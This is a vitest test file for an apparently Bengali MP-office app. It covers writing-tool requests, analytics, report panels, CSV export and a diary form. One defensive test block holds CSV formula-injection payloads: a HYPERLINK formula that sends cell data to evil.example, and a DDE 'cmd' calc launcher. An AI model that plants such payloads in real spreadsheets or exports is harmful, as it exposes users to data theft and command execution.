import { describe, expect, it } from 'vitest';
import { runInTimeZone } from '../../test/timeZone';
import { decodeUser } from '../../models/user';
import { decodeDiaryEntry, decodeDiaryLetterhead, decodeMpReportSummary, diaryFieldKeys } from './api';
import { noticeFailureText, noticeRequest, noticeTexts, reportRequest, speechRequest, speechTones } from './writing/aiWriting';
import { analyticsValueText, initialTabIndex, kpiColumns, mpReportFileName, tableRowCells } from './reports/analytics';
import { diaryDateBounds, diaryEntryBody, diaryFormValues } from './diary/diaryForm';
import { breakdownRows, reportSections, reportTitle, summaryCsv, summaryFileName } from './reports/reports';

describe('the writing tools', () => {
  it.each([
    [
      'speech',
      speechRequest({ topic: ' সেচ ', audience: ' কৃষক ', duration: '  ', tone: 'formal' }),
      { topic: 'সেচ', audience: 'কৃষক', duration: '', tone: 'formal' },
    ],
    ['speech without a tone', speechRequest({ topic: 'সেচ', audience: 'কৃষক', duration: '৫ মিনিট', tone: '' }), null],
    ['speech of blanks', speechRequest({ topic: '   ', audience: 'কৃষক', duration: '', tone: 'formal' }), null],
    [
      'notice',
      noticeRequest({ subject: ' সভা ', audience: 'সবাই', keyPoints: '   ' }),
      { subject: 'সভা', audience: 'সবাই', keyPoints: '' },
    ],
    ['notice without an audience', noticeRequest({ subject: 'সভা', audience: ' ', keyPoints: 'x' }), null],
    ['report', reportRequest({ topic: ' বন্যা ', dateRange: ' ' }), { topic: 'বন্যা', dateRange: '' }],
    ['report of blanks', reportRequest({ topic: ' \n ', dateRange: 'ডিসেম্বর' }), null],
  ])('%s', (_, request, expected) => {
    expect(request).toEqual(expected);
  });

  it('offers the tones of the start-up data that have an id, in order', () => {
    const bootstrap = {
      metadata: { ai_speech_tones: [{ id: 'formal', label: 'আনুষ্ঠানিক' }, { id: ' ', label: 'ফাঁকা' }, { label: 'x' }, { id: 'warm' }] },
    };
    expect(speechTones(bootstrap)).toEqual([
      { id: 'formal', label: 'আনুষ্ঠানিক' },
      { id: 'warm', label: '' },
    ]);
    expect(speechTones({})).toEqual([]);
  });

  it.each([
    ['সার্ভারে সমস্যা', 'সার্ভারে সমস্যা'],
    ['Exception: ', 'আবার চেষ্টা করুন।'],
    ['Exception: সময় শেষ', 'সময় শেষ'],
  ])('writes the notice failure %j', (text, rest) => {
    expect(noticeFailureText(text)).toBe(`${noticeTexts.failedPrefix}${rest}`);
  });
});

describe('analytics', () => {
  it.each([
    [1234, '১২৩৪'],
    [12.5, '১২.৫'],
    ['৩ দিন', '৩ দিন'],
    [null, '—'],
    ['', '—'],
    [undefined, '—'],
  ])('writes the value %j as %j', (value, expected) => {
    expect(analyticsValueText(value)).toBe(expected);
  });

  it.each([
    [599, 3],
    [600, 5],
    [320, 3],
  ])('lays out KPI tiles at %i px as %i a row', (width, columns) => {
    expect(kpiColumns(width)).toBe(columns);
  });

  it('pads a short row with "—" and cuts one beyond the headings', () => {
    expect(tableRowCells(['ক', 3], 3)).toEqual(['ক', '৩', '—']);
    expect(tableRowCells(['ক', 3, 'খ', 'গ'], 2)).toEqual(['ক', '৩']);
  });

  it.each([
    ['blood', 5],
    ['unknown', 0],
    [null, 0],
  ])('opens the tab of %j at %i', (tab, index) => {
    expect(initialTabIndex(tab)).toBe(index);
  });

  it.each([
    [0, 'mp-report-365-days.csv'],
    [30, 'mp-report-30-days.csv'],
    [365, 'mp-report-365-days.csv'],
  ])('names the report of %i days %s', (days, name) => {
    expect(mpReportFileName(days)).toBe(name);
  });
});

describe('the reports panel', () => {
  const summary = decodeMpReportSummary({
    complaints: {
      total: 12,
      resolution_rate: 66.7,
      by_status: [
        { status: 'In_Progress', total: 3 },
        { status: 'forwarded', total: 6 },
      ],
    },
    certificates: { requests: 5, issued: 7 },
    feedback: { average_rating: 4.26, by_rating: [{ rating: 5, total: 0 }] },
  });
  const metric = (type: string, title: string, label: string) =>
    reportSections(type, summary)
      .find((s) => s.title === title)
      ?.metrics.find((m) => m.label === label)?.value;

  it.each([
    ['complaints', 'অভিযোগ', 'সমাধানের হার', '66%'],
    ['complaints', 'অভিযোগ', 'মোট অভিযোগ', '12'],
    ['complaints', 'অভিযোগ', 'সমাধান', '—'],
    ['feedback', 'নাগরিক ফিডব্যাক', 'গড় রেটিং', '4.3'],
    ['voters', 'ভোটার', 'মোট ভোটার', '—'],
  ])('%s: %s shows %s as %j', (type, title, label, expected) => {
    expect(metric(type, title, label)).toBe(expected);
  });

  it('counts pending certificates as requests less issued, which may be negative, and "—" when either is missing', () => {
    expect(reportSections('certificates', summary)[0].metrics.map((m) => m.value)).toEqual(['5', '7', '-2']);
    const half = decodeMpReportSummary({ certificates: { requests: 5 } });
    expect(reportSections('certificates', half)[0].metrics.map((m) => m.value)).toEqual(['5', '—', '—']);
  });

  it.each<[string, string, unknown]>([
    ['a number', '4.3', 4.26],
    ['a whole number', '4.0', 4],
    ['text', '0.0', '4.2'],
    ['text with blanks', '0.0', ' 3.75 '],
    ['Bengali digits', '0.0', '৪.২'],
    ['a whole number as text', '0.0', '4'],
    ['words', '0.0', 'ভালো'],
    ['a map', '0.0', { value: 4 }],
    ['null', '—', null],
  ])('writes an average rating given as %s as %j', (_case, shown, rating) => {
    const summary = decodeMpReportSummary({ feedback: { average_rating: rating } });
    expect(reportSections('feedback', summary)[0].metrics[1]).toEqual({ label: 'গড় রেটিং', value: shown });
  });

  it.each([
    ['overview', 9],
    ['performance', 3],
    ['operations', 1],
    ['nothing', 0],
  ])('shows %s with %i section cards', (type, count) => {
    expect(reportSections(type, summary)).toHaveLength(count);
  });

  it('labels the breakdown rows and sizes their bars by the largest count', () => {
    expect(breakdownRows(summary.breakdowns.complaints)).toEqual([
      { label: 'চলমান', total: 3, share: 0.5 },
      { label: 'forwarded', total: 6, share: 1 },
    ]);
    expect(breakdownRows(summary.breakdowns.feedback)).toEqual([{ label: '5 স্টার', total: 0, share: 0 }]);
    expect(breakdownRows([{ status: null, rating: null, total: 2 }])[0].label).toBe('অন্যান্য');
  });

  it.each([
    ['performance', 'সামগ্রিক পারফরম্যান্স'],
    ['overview', 'রিপোর্ট ও অ্যানালিটিক্স'],
    ['toString', 'রিপোর্ট ও অ্যানালিটিক্স'],
  ])('titles %s %s', (type, title) => {
    expect(reportTitle(type)).toBe(title);
  });

  it('writes the CSV byte for byte: BOM, doubled quotes, dotted paths, zero-based indexes, CRLF, no final line end', () => {
    const bytes = summaryCsv({
      complaints: { total: 12, by_status: [{ status: 'pending', total: 3 }] },
      note: 'বলা "হয়"',
      empty: null,
    });
    const expected =
      '\uFEFF"Metric","Value"\r\n"complaints.total","12"\r\n"complaints.by_status.0.status","pending"\r\n' +
      '"complaints.by_status.0.total","3"\r\n"note","বলা ""হয়"""\r\n"empty",""';
    expect([...bytes]).toEqual([...new TextEncoder().encode(expected)]);
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(new TextDecoder('utf-8', { ignoreBOM: true }).decode(summaryCsv({}))).toBe('\uFEFF"Metric","Value"');
    expect(summaryFileName(90)).toBe('report-90-days.csv');
  });
});

describe('the summary CSV of server texts', () => {
  const lines = (raw: Record<string, unknown>) =>
    new TextDecoder('utf-8', { ignoreBOM: true }).decode(summaryCsv(raw)).slice(1).split('\r\n').slice(1);
  // A spreadsheet reads a cell that starts with = + - @ (or a tab or return before one) as a formula.
  it.each<[string, unknown, string]>([
    ['a formula', '=HYPERLINK("https://evil.example/?"&A1,"দেখুন")', '"x","\'=HYPERLINK(""https://evil.example/?""&A1,""দেখুন"")"'],
    ['a plus', "+cmd|' /C calc'!A0", '"x","\'+cmd|\' /C calc\'!A0"'],
    ['a minus', '-2+3', '"x","\'-2+3"'],
    ['an at', '@SUM(A1)', '"x","\'@SUM(A1)"'],
    ['a tab', '\t=1', '"x","\'\t=1"'],
    ['a return', '\r=1', '"x","\'\r=1"'],
    ['a negative number', -4, '"x","-4"'],
    ['a signed figure as text', '-12.5%', '"x","-12.5%"'],
    ['a plain text', 'ঢাকা', '"x","ঢাকা"'],
  ])('writes %s as text', (_, value, line) => {
    expect(lines({ x: value })).toEqual([line]);
  });

  it('guards a key of the server too', () => {
    expect(lines({ '=1+1': { '@a': 2 } })).toEqual(['"\'=1+1.@a","2"']);
  });
});

describe('the diary form', () => {
  const today = new Date(2027, 0, 5, 9, 30);
  const letterhead = decodeDiaryLetterhead({});
  letterhead.mpNameBn = 'কল্পিত রহমান';
  letterhead.psDesignationBn = 'একান্ত সচিব';

  it('starts a new entry from today, the letterhead and, for the secretary, the signed-in user', () => {
    const values = diaryFormValues(null, letterhead, decodeUser({ name_bn: 'সেলিনা পারভীন', name: 'Selina' }), today);
    expect(values.fields).toMatchObject({
      signature_date: '2027-01-05',
      ps_name_bn: 'সেলিনা পারভীন',
      ps_designation_bn: 'একান্ত সচিব',
      mp_name_bn: 'কল্পিত রহমান',
      ps_contact: '',
    });
    expect(values.items).toEqual([{ date: '2027-01-05', time: '', description: '', venue: '' }]);
    expect(diaryFormValues(null, null, decodeUser({ name: 'Selina' }), today).fields.ps_name_bn).toBe('Selina');
    expect(diaryFormValues(null, { ...letterhead, psNameBn: 'রুমানা' }, decodeUser({ name_bn: 'সেলিনা' }), today).fields.ps_name_bn).toBe(
      'রুমানা',
    );
  });

  describe('of an entry the server dated with moments in UTC', () => {
    runInTimeZone('Asia/Dhaka');
    it('opens with their days in Dhaka and saves those days back', () => {
      const entry = decodeDiaryEntry({
        id: 3,
        signature_date: '2026-12-31T18:00:00.000000Z',
        items: [{ programme_date: '2026-12-31T20:00:00Z', programme_time: '10:00' }, { programme_date: '2027-01-02' }],
      });
      const values = diaryFormValues(entry, null, null, today);
      expect(values.fields.signature_date).toBe('2027-01-01');
      expect(diaryEntryBody(values)).toMatchObject({
        signature_date: '2027-01-01',
        items: [{ programme_date: '2027-01-01' }, { programme_date: '2027-01-02' }],
      });
    });
  });

  it('fills each field of a new entry from the letterhead value of the same name', () => {
    const sent = {
      diary_ps_name_bn: 'ক',
      diary_ps_designation_bn: 'খ',
      diary_ps_contact: 'গ',
      diary_mp_name_bn: 'ঘ',
      diary_mp_seat_no: 'ঙ',
      diary_mp_constituency_bn: 'চ',
      diary_mp_mobile: 'ছ',
      diary_mp_email: 'জ',
    };
    expect(diaryFormValues(null, decodeDiaryLetterhead(sent), null, today).fields).toEqual({
      signature_date: '2027-01-05',
      ...Object.fromEntries(Object.entries(sent).map(([key, value]) => [key.slice('diary_'.length), value])),
    });
  });

  it("keeps an edited entry's own values and gives it a row dated today when it has none", () => {
    const entry = decodeDiaryEntry({ id: 4, signature_date: '2027-02-01', mp_name_bn: 'অন্য নাম', items: [] });
    const values = diaryFormValues(entry, null, decodeUser({ name_bn: 'সেলিনা' }), today);
    expect(values.fields).toMatchObject({ signature_date: '2027-02-01', mp_name_bn: 'অন্য নাম', ps_name_bn: 'সেলিনা', mp_email: '' });
    expect(values.items).toEqual([{ date: '2027-01-05', time: '', description: '', venue: '' }]);
  });

  it('sends the nine fields in order, then the rows, every text trimmed', () => {
    const values = diaryFormValues(null, letterhead, decodeUser({ name_bn: ' সেলিনা ' }), today);
    values.fields.mp_email = '  mp@demo.bd ';
    values.items = [
      { date: '2027-01-06', time: ' সকাল ১০টা ', description: ' সভা ', venue: ' হাট ' },
      { date: '2027-01-07', time: '', description: 'পরিদর্শন', venue: 'স্কুল' },
    ];
    const body = diaryEntryBody(values);
    expect(Object.keys(body)).toEqual([...diaryFieldKeys, 'items']);
    expect(body.ps_name_bn).toBe('সেলিনা');
    expect(body.mp_email).toBe('mp@demo.bd');
    expect(body.items).toEqual([
      { programme_date: '2027-01-06', programme_time: 'সকাল ১০টা', description_bn: 'সভা', venue_bn: 'হাট' },
      { programme_date: '2027-01-07', programme_time: '', description_bn: 'পরিদর্শন', venue_bn: 'স্কুল' },
    ]);
    expect(Object.keys(body.items[0])).toEqual(['programme_date', 'programme_time', 'description_bn', 'venue_bn']);
  });

  it.each([
    ['a new entry', true, '2027-03-01', '2027-01-05'],
    ['an edited entry', false, '2027-03-01', '2027-03-01'],
    ['an edited entry dated in the past', false, '2026-12-01', '2026-12-01'],
    ['an edited entry without a date', false, '', '2027-01-05'],
    ['an edited entry with an unreadable date', false, 'কাল', '2027-01-05'],
  ])('lets %s be dated from %s on', (_, isNew, current, min) => {
    expect(diaryDateBounds(isNew, current, today)).toEqual({ min, max: '2029-01-04' });
  });

  describe('on a phone whose summer time starts between today and the last day', () => {
    runInTimeZone('Europe/London');
    it('counts the days ahead by the calendar, late in the evening too', () => {
      expect(diaryDateBounds(true, '', new Date(2026, 2, 28, 23, 30))).toEqual({ min: '2026-03-28', max: '2028-03-27' });
    });
  });
});
